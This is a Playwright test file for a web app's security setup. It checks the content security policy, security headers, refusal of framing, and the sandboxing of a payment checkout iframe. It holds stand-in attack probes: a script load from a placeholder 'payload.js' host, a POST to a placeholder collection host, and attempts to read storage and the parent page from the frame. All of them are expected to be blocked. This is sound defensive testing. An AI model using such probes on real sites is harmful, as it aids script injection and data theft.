/*
 * Checks in the running page what the browser lets it load, send, frame and read. The first test
 * attempts actions the policy should refuse, matches them with the violation reports, then
 * compares the script rule with hashes computed from the page's inline scripts. The second
 * compares the policy in the page with the one in the response header and tries to frame the page.
 * The third walks to the checkout and probes storage and the parent page from inside the embedded
 * frame.
 */
import { randomPhone, registerGuest, topScreen } from '../support/app';
import { expect, test } from '../support/guarded_test';
import { methodSheet, openActivation } from '../support/screens';

// a 1×1 transparent PNG, as a member's avatar from elsewhere would come
const PIXEL = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
  'base64',
);

/**
 * Splits a policy into trimmed directives in their written order: "default-src 'self'; img-src *"
 * gives ["default-src 'self'", "img-src *"]. Since order is kept, the list comparisons below also
 * fail when directives are merely rearranged.
 */
const directives = (policy: string | null | undefined) =>
  (policy ?? '').split(';').map((directive) => directive.trim());

/**
 * A type declaration alone, with no effect at run time: it lets two separate evaluate calls share
 * the set through window, since variables of one call are gone in the next.
 */
declare global {
  interface Window {
    policyViolations?: Set<string>;
  }
}

test('the page’s policy runs no script from elsewhere or inline but its own, sends nowhere else, shows avatars', async ({
  page,
}) => {
  await page.route('https://avatars.example.net/**', (route) =>
    route.fulfill({ contentType: 'image/png', body: PIXEL }),
  );
  await page.goto('/');
  const outcome = await page.evaluate(async () => {
    const violations = new Set<string>();
    window.policyViolations = violations;
    // An unreachable host would also end as "blocked", so the outcomes alone don't prove the
    // policy acted; these reports do. The inline and the foreign script both report
    // script-src-elem, which the set keeps once: three refusals, two names.
    document.addEventListener('securitypolicyviolation', (event) => {
      violations.add(event.effectiveDirective);
    });
    // the listeners come before the source: the outcome cannot fire before anyone listens
    const loads = (element: HTMLScriptElement | HTMLImageElement, src: string) =>
      new Promise<string>((resolve) => {
        element.addEventListener('load', () => {
          resolve('loaded');
        });
        element.addEventListener('error', () => {
          resolve('blocked');
        });
        element.src = src;
        document.body.append(element);
      });
    const inline = document.createElement('script');
    inline.textContent = 'window.inlineRan = true;';
    // An inline script runs synchronously when appended, so whether it ran is already settled when
    // window is checked below.
    document.body.append(inline);
    let sent = 'sent';
    try {
      await fetch('https://collect.example.net/', { method: 'POST', body: 'x' });
    } catch {
      sent = 'blocked';
    }
    return {
      foreign: await loads(
        document.createElement('script'),
        'https://scripts.example.net/payload.js',
      ),
      inline: 'inlineRan' in window ? 'ran' : 'blocked',
      sent,
      avatar: await loads(document.createElement('img'), 'https://avatars.example.net/me.png'),
    };
  });
  expect(outcome).toEqual({
    foreign: 'blocked',
    inline: 'blocked',
    sent: 'blocked',
    avatar: 'loaded',
  });
  // the reports are dispatched on their own, after the loads: waited for, not timed
  await expect
    .poll(() => page.evaluate(() => [...(window.policyViolations ?? [])].sort()))
    .toEqual(['connect-src', 'script-src-elem']);
  // nor evaluated text (a test's own evaluation is exempt: it is read from the policy)
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  // the two scripts written into the page (the first screen's, the restart's) are allowed by their
  // own hashes, and nothing else inline
  const scripts = directives(policy).filter((directive) => directive.startsWith('script-src'));
  // Repeats the browser's own hash check: SHA-256 over the UTF-8 bytes of the script's exact text,
  // in base64. Changing even one space in a script changes its hash. The results keep document
  // order, which the policy must follow too.
  const inPage = await page.evaluate(() =>
    Promise.all(
      [...document.head.querySelectorAll('script:not([src])')].map(async (script) => {
        const bytes = new TextEncoder().encode(script.textContent);
        const digest = new Uint8Array(await crypto.subtle.digest('SHA-256', bytes));
        return `'sha256-${btoa(String.fromCharCode(...digest))}'`;
      }),
    ),
  );
  expect(inPage).toHaveLength(2);
  // The prefix filter also catches script-src-elem and script-src-attr, so a list of exactly one
  // entry rules those out, along with any extra source such as 'unsafe-inline' or 'unsafe-eval'.
  expect(scripts).toEqual([`script-src 'self' ${inPage.join(' ')}`]);
});

test('the page comes with its policy as a header, and no page can frame it', async ({ page }) => {
  const response = await page.goto('/');
  // Playwright gives header names in lower case, hence the keys below; with no response the empty
  // object fails the match.
  const headers = response?.headers() ?? {};
  expect(headers).toMatchObject({
    'x-content-type-options': 'nosniff',
    'cross-origin-opener-policy': 'same-origin',
    'referrer-policy': 'no-referrer',
    'x-frame-options': 'DENY',
  });
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  // Browsers ignore frame-ancestors in a meta tag, so the header carries it in addition, as its
  // last directive.
  expect(directives(headers['content-security-policy'])).toEqual([
    ...directives(policy),
    "frame-ancestors 'none'",
  ]);
  // not even the app's own page: a framed copy would be the app's origin, readable from outside
  const framed = await page.evaluate(
    () =>
      new Promise<string>((resolve) => {
        const frame = document.createElement('iframe');
        // A refused frame fires load as well, but holds an error document of another origin, so
        // contentDocument is null; a same-origin page that was shown would be readable.
        frame.addEventListener('load', () => {
          resolve(frame.contentDocument === null ? 'refused' : 'shown');
        });
        frame.src = '/';
        document.body.append(frame);
      }),
  );
  expect(framed).toBe('refused');
});

test('the checkout frame cannot read the app’s storage, nor reach the app’s page', async ({
  page,
  request,
}) => {
  const guest = await registerGuest(request);
  const tab = await openActivation(page, guest);
  await tab.getByRole('textbox', { name: 'Montant' }).fill('2500');
  await tab.getByRole('textbox', { name: 'Numéro de téléphone' }).fill(randomPhone());
  await tab.getByRole('button', { name: 'Activer mon compte' }).click();
  await methodSheet(page).getByRole('button', { name: 'Payer avec Cinetpay' }).click();
  await expect(page.getByRole('heading', { name: 'Payment Checkout' })).toBeVisible();
  await expect(
    page.frameLocator('iframe.checkout-frame').getByText('2\u202f500 XOF'),
  ).toBeVisible();

  // the session is in the app's storage…
  const stored = await page.evaluate(() => Object.keys(localStorage).join(' '));
  expect(stored).toContain('session');
  // …and out of the frame's reach
  const frame = page.frames().find((f) => f.url().endsWith('/checkout_frame.html'));
  if (frame === undefined) throw new Error('no checkout frame');
  const reach = await frame.evaluate(() => {
    // Takes a function rather than a value so that the access happens inside the try: a throwing
    // getter then yields the error's name instead of ending the whole evaluation.
    const attempt = (read: () => unknown): string => {
      try {
        return `read: ${String(read())}`;
      } catch (error) {
        return error instanceof Error ? error.name : 'refused';
      }
    };
    return {
      origin: window.origin,
      localStorage: attempt(() => localStorage.length),
      sessionStorage: attempt(() => sessionStorage.length),
      cookie: attempt(() => document.cookie),
      appStorage: attempt(() => window.parent.localStorage.length),
      appPage: attempt(() => window.parent.document.title),
    };
  });
  // An origin of 'null' is an opaque one, as a sandboxed frame gets: it has no storage or cookies
  // of its own and matches no other origin, the parent's included.
  expect(reach).toEqual({
    origin: 'null',
    localStorage: 'SecurityError',
    sessionStorage: 'SecurityError',
    cookie: 'SecurityError',
    appStorage: 'SecurityError',
    appPage: 'SecurityError',
  });
  await expect(topScreen(page).getByRole('heading', { name: 'Payment Checkout' })).toBeVisible();
});
